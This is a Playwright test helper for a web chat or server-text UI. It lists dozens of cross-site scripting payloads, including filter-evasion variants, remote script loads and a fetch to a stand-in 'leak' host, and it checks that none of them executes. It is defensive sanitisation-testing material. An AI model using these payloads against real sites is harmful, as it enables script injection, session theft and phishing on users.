import { Page, expect } from '@playwright/test';

/**
 * Markup that would run script if server or chat text were ever treated as code. Each payload that
 * runs sets `window.__hostile`, opens a dialog, or asks HOSTILE_HOST for something.
 */
export const HOSTILE_HOST = 'hostile.invalid';
const H = `http://${HOSTILE_HOST}`;
const RUN = 'window.__hostile=1';

export const HOSTILE_PAYLOADS: readonly string[] = [
  `<script>${RUN}</script>`,
  `<SCRIPT SRC=${H}/x.js></SCRIPT>`,
  `<script src="${H}/a.js"></script>`,
  `<img src=x onerror="${RUN}">`,
  `<img alt=">" src=x onerror="${RUN}">`,
  `<p title='a>b' onclick="${RUN}">tap</p>`,
  `<img src="${H}/i.png" onload="${RUN}">`,
  `<IMG SRC=javascript:${RUN}>`,
  `<img src=1 oNeRrOr=alert(1)>`,
  `<svg onload="${RUN}">`,
  `<svg><script>${RUN}</script></svg>`,
  `<svg><animate onbegin="${RUN}" attributeName="x" dur="1s">`,
  `<svg><a xlink:href="javascript:${RUN}"><text x="20" y="20">tap</text></a></svg>`,
  `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='${RUN}'/></svg>#x"/></svg>`,
  `<math><mtext><table><mglyph><style><img src=x onerror="${RUN}">`,
  `<math href="javascript:${RUN}">tap</math>`,
  `<a href="javascript:${RUN}">link</a>`,
  `<a href="JaVaScRiPt:${RUN}">link</a>`,
  `<a href="&#106;avascript:${RUN}">link</a>`,
  `<a href="java\tscript:${RUN}">link</a>`,
  `<a href="data:text/html,<script>${RUN}</script>">link</a>`,
  `<a href="vbscript:msgbox(1)">link</a>`,
  `<a href=" VBScript:msgbox(1)">link</a>`,
  `<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">link</a>`,
  `<a href="${H}/phish" target="_blank">link</a>`,
  `<iframe src="javascript:${RUN}"></iframe>`,
  `<iframe srcdoc="<script>parent.${RUN}</script>"></iframe>`,
  `<iframe src="${H}/frame"></iframe>`,
  `<object data="javascript:${RUN}"></object>`,
  `<embed src="${H}/e.swf">`,
  `<body onload="${RUN}">`,
  `<div onmouseover="${RUN}" style="position:fixed;inset:0">cover</div>`,
  `<details open ontoggle="${RUN}">`,
  `<input autofocus onfocus="${RUN}">`,
  `<select autofocus onfocus="${RUN}"></select>`,
  `<textarea autofocus onfocus="${RUN}"></textarea>`,
  `<video><source onerror="${RUN}"></video>`,
  `<audio src=x onerror="${RUN}">`,
  `<marquee onstart="${RUN}">m</marquee>`,
  `<form action="javascript:${RUN}"><button>go</button></form>`,
  `<button formaction="javascript:${RUN}">go</button>`,
  `<link rel="stylesheet" href="${H}/s.css">`,
  `<style>@import "${H}/s.css";</style>`,
  `<div style="background:url(${H}/bg.png)">bg</div>`,
  `<meta http-equiv="refresh" content="0;url=javascript:${RUN}">`,
  `<base href="${H}/">`,
  `<img src="x" onerror="fetch('${H}/leak')">`,
  `"><script>${RUN}</script>`,
  `'><img src=x onerror=${RUN}>`,
  `</textarea><script>${RUN}</script>`,
  `<<script>script>${RUN}<</script>/script>`,
  `<scr<script>ipt>${RUN}</scr</script>ipt>`,
  `<img """><script>${RUN}</script>">`,
  `<b><i>nested <u>unclosed <img src=x onerror="${RUN}"`,
  `&lt;script&gt;${RUN}&lt;/script&gt;`,
  `&lt;img src=x onerror=&quot;${RUN}&quot;&gt;`,
  `&amp;lt;img src=x onerror=${RUN}&amp;gt;`,
  `%3Cscript%3E${RUN}%3C%2Fscript%3E`,
  `\\u003cimg src=x onerror=${RUN}\\u003e`,
  `{{constructor.constructor('${RUN}')()}}`,
  `<noscript><p title="</noscript><img src=x onerror=${RUN}>">`,
  `<template><script>${RUN}</script></template>`,
  `<img src=x:expression(${RUN})>`,
  `<x onclick="${RUN}">tap me</x>`,
];

/**
 * Watches a page for any sign that a payload ran: the flag, a dialog, or a request to the hostile
 * host (such requests are answered empty, never sent out).
 */
export async function watchForHostileEffects(page: Page): Promise<{ check: () => Promise<void> }> {
  const effects: string[] = [];
  page.on('dialog', (dialog) => {
    effects.push(`dialog: ${dialog.message()}`);
    void dialog.dismiss();
  });
  await page.route(`**://${HOSTILE_HOST}/**`, (route) => {
    effects.push(`request: ${route.request().url()}`);
    void route.fulfill({ status: 204, body: '' });
  });
  return {
    check: async () => {
      const flag = await page.evaluate(
        () => (window as unknown as { __hostile?: number }).__hostile,
      );
      expect(flag, 'a hostile payload ran').toBeUndefined();
      expect(effects, 'a hostile payload reached out').toEqual([]);
    },
  };
}
